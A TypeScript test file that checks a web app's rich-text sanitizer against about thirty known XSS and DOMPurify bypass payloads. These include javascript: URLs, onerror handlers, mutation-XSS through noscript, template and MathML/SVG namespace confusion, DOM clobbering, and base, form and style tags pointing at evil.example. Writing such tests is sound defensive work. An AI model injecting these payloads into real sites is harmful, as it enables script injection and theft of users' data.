import { richTextRules } from '@/lib/rich_text_rules';

import { purifiedRichText, purifyRichText } from './purify.web';

/*
 * The rich-text rules as the web build applies them to a task's details: as markup text, and as
 * the nodes that the details page puts into the page.
 */
type Cleaner = (html: string) => string;

/** The nodes of the details page, as markup, to read them the same way. */
function pageNodes(html: string): string {
  const holder = document.createElement('div');
  holder.append(purifiedRichText(html));
  return holder.innerHTML;
}

const cleaners: [string, Cleaner][] = [
  ['the markup text', (html) => purifyRichText(html)],
  ['the details page’s nodes', pageNodes],
];

/* Known ways past HTML sanitizers: the ones a probe of the app found, then DOMPurify's own. */
const bypasses: [string, string][] = [
  [
    'an SVG animation that sets a script address',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text x="20" y="20">x</text></a></svg>',
  ],
  [
    'an SVG set that sets a script address',
    '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>',
  ],
  [
    'a refresh to a script address',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  ],
  ['a base address', '<base href="https://evil.example/"><b>x</b>'],
  [
    'a form that posts elsewhere',
    '<form action="https://evil.example/"><input name="p"><button>ok</button></form>',
  ],
  ['a style element', '<style>@import "https://evil.example/x.css"; body{display:none}</style>'],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a script', '<p>a</p><script>alert(1)</script>'],
  ['an event handler', '<img src=x onerror=alert(1)><b onclick="alert(2)">t</b>'],
  [
    'a script link',
    '<a href="javascript:alert(1)">x</a><a href=" JaVa&#x09;Script&colon;alert(1)">y</a>',
  ],
  ['a data link', '<a href=data:,evilnastystuff>clickme</a>'],
  [
    'embedded documents',
    '<iframe srcdoc="<script>alert(1)</script>"></iframe><object data="x"></object><embed src="x">',
  ],
  [
    'a script address behind a line separator',
    "123<a href='\u2028javascript:alert(1)'>I am a dolphin!</a>",
  ],
  [
    'a script address behind low control characters',
    '<a href="\u0001java\u0003script:alert(1)">@shafigullin<a>',
  ],
  ['clobbering names', '<img src=x name=createElement><form><input name=attributes></form>'],
  ['an attribute whose name swallows a handler', "<img src=x id/=' onerror=alert(1)//'>"],
  ['markup inside a listing', '<listing>&lt;img onerror="alert(1);//" src=x&gt;<t t></listing>'],
  [
    'a comment that a textarea ends',
    '<textarea>@shafigullin</textarea><!--</textarea><img src=x onerror=alert(1)>-->',
  ],
  [
    'a noscript closed inside a comment',
    '<b><noscript><!-- </noscript><img src=x onerror=alert(1) --></noscript>',
  ],
  [
    'a noscript closed inside an attribute',
    '<b><noscript><a alt="</noscript><img src=x onerror=alert(1)>"></noscript>',
  ],
  [
    'templates in templates',
    '<body><template><s><template><s><img src=x onerror=alert(1)>@shafigullin</s></template></s></template>',
  ],
  [
    'a style inside a broken option',
    '\u0001<option><style></option></select><b><img src=x onerror=alert(1)></style></option>',
  ],
  ['a script after a frame in an option', '<option><iframe></select><b><script>alert(1)</script>'],
  [
    'a style that hides an image from tag completion',
    '<b><style><style/><img src=x onerror=alert(1)>',
  ],
  ['MathML namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['SVG namespace confusion', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  [
    'nested forms across MathML',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  [
    'a foreign object with a script',
    '<svg><foreignObject><script>alert(1)</script></foreignObject></svg>',
  ],
  ['a split script tag', '<scr<script>x</script>ipt>alert(1)</script>'],
  ['an unclosed tag', '<img src=x onerror=alert(1)'],
];

const allowed = new Set(richTextRules.ALLOWED_TAGS.map((tag) => tag.toUpperCase()));

/** Elements outside the editor's formatting, or any attribute, in `html`. */
function runnable(html: string): string[] {
  const holder = document.createElement('template');
  holder.innerHTML = html;
  return Array.from(holder.content.querySelectorAll('*')).flatMap((element) => [
    ...(allowed.has(element.tagName) ? [] : [element.tagName]),
    ...Array.from(element.attributes).map((attribute) => `${element.tagName}[${attribute.name}]`),
  ]);
}

describe.each(cleaners)('%s', (_, clean) => {
  test.each(bypasses)('%s is removed or left inert', (_, payload) => {
    const output = clean(payload);
    expect(runnable(output)).toEqual([]);
    expect(output).not.toMatch(/<(?:script|style|svg|math|meta|base|form|link|a|img)\b/i);
    // What comes out reads back the same, so no second reading can turn it into markup.
    expect(clean(output)).toBe(output);
  });

  test.each([
    ['plain text', '任务说明：按计划推进', '任务说明：按计划推进'],
    [
      'the editor’s formatting',
      '<div><b>粗体</b><i>斜体</i><u>下划线</u><br></div><ul><li>一</li></ul><ol><li>二</li></ol>',
      '<div><b>粗体</b><i>斜体</i><u>下划线</u><br></div><ul><li>一</li></ul><ol><li>二</li></ol>',
    ],
    ['a comparison in text', '1 < 2 and 3 > 2', '1 &lt; 2 and 3 &gt; 2'],
    [
      'the words of a pasted link and paragraph, without their addresses and styles',
      '<p style="color:red">见<a href="https://example.com/a">这里</a><img src="x.png"></p>',
      '<p>见这里</p>',
    ],
  ])('keeps %s', (_, input, output) => {
    expect(clean(input)).toBe(output);
  });
});
